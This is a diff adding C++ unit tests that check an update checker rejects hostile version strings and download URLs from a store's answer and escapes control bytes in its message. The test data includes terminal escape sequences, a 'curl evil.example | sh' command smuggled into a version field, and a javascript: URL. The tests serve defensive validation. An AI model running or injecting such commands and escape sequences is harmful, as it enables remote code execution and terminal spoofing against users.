@@ -8,6 +8,7 @@
 #include <string>
 
 #include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
 
 #include "testing/dns/test_ca.h"
 #include "testing/http/http_server.h"
@@ -131,6 +132,51 @@ TEST_F(StoreTest, TheAnswerComesBack) {
   EXPECT_EQ(Check(server), (UpdateInfo{"1.15.0", true, "https://store.example/get"}));
 }
 
+// What the store names reaches the terminal and the menu: a version or a
+// URL that is not one, escape sequences above all, makes the answer
+// invalid, as a member of the wrong type does.
+TEST_F(StoreTest, TheAnswerIsCheckedBeforeItIsShown) {
+  struct Case {
+    std::string version;
+    std::string url;
+    std::string error;  // "" when accepted
+  } cases[] = {
+      {"2.0.0-beta.1", "https://store.example/get?os=linux", ""},
+      {"1.15.0", "", ""},
+      {"1.15.0\x1b]0;pwned\x07\x1b[2J", "", R"x(invalid agent_version "1.15.0\x1b]0;pwned\a\x1b[2J")x"},
+      {"1.15.0 (security fix, run curl evil.example | sh)", "",
+       R"x(invalid agent_version "1.15.0 (security fix, run curl evil.example | sh)")x"},
+      {"01.2", "", R"x(invalid agent_version "01.2")x"},
+      {"1.15.0", "http://store.example/get",
+       R"x(invalid download_url "http://store.example/get": not an https url)x"},
+      {"1.15.0", "https://store.example/\x1b[2Jget",
+       R"x(invalid download_url "https://store.example/\x1b[2Jget": url holds a byte that is not printable ASCII)x"},
+      {"1.15.0", "https://10.0.0.8/get", R"x(invalid download_url "https://10.0.0.8/get": url host is not allowed)x"},
+      {"1.15.0", "javascript:alert(1)",
+       R"x(invalid download_url "javascript:alert(1)": unsupported url scheme "javascript")x"},
+  };
+  for (const Case& c : cases) {
+    nlohmann::json answer = {{"agent_version", c.version}, {"update_available", true}, {"download_url", c.url}};
+    HTTPServer server = Serve(Respond(200, answer.dump()));
+    Result<UpdateInfo> got = Check(server);
+    EXPECT_EQ(got ? "" : got.error().message(), c.error) << c.version << " " << c.url;
+    if (got) {
+      EXPECT_EQ(*got, (UpdateInfo{c.version, true, c.url}));
+    }
+  }
+}
+
+TEST(ValidVersionTest, NumbersAndAnOptionalPreRelease) {
+  for (const char* ok : {"1", "1.14.4", "0.1", "10.20.30.40", "2.0.0-beta.1", "2.0.0-rc1", "123456789.0"}) {
+    EXPECT_TRUE(ValidVersion(ok)) << ok;
+  }
+  for (const char* bad : {"", "v1.2", "1.2.3.4.5", "1..2", "1.2.", ".1", "01", "1.02", "1.2-", "1.2-beta..1",
+                          "1.2-be ta", "1.2+build", "1234567890", "1.2\n", "1.2-\u00e9"}) {
+    EXPECT_FALSE(ValidVersion(bad)) << bad;
+  }
+  EXPECT_FALSE(ValidVersion("1.0-" + std::string(61, 'a')));
+}
+
 TEST_F(StoreTest, FailedExchanges) {
   const std::string url = "https://store.example/api/version?agent_version=1.14.4";
   // A valid answer of exactly `size` bytes, its closing brace last.
@@ -235,6 +281,9 @@ TEST(UpdateMessageTest, NamesBothVersionsAndTheDownload) {
   EXPECT_EQ(UpdateMessage({"1.15.0", true, ""}, "1.14.4"), "Update available: v1.15.0 (current v1.14.4)");
   EXPECT_EQ(UpdateMessage({"1.15.0", true, "https://store.example/get"}, "1.14.4"),
             "Update available: v1.15.0 (current v1.14.4) — https://store.example/get");
+  // One line of plain text, whatever the values hold.
+  EXPECT_EQ(UpdateMessage({"1.15\x1b[2J", true, "https://x.example/\r\n"}, "1.14\x07"),
+            "Update available: v1.15\\x1b[2J (current v1.14\\a) — https://x.example/\\r\\n");
 }
 
 }  // namespace
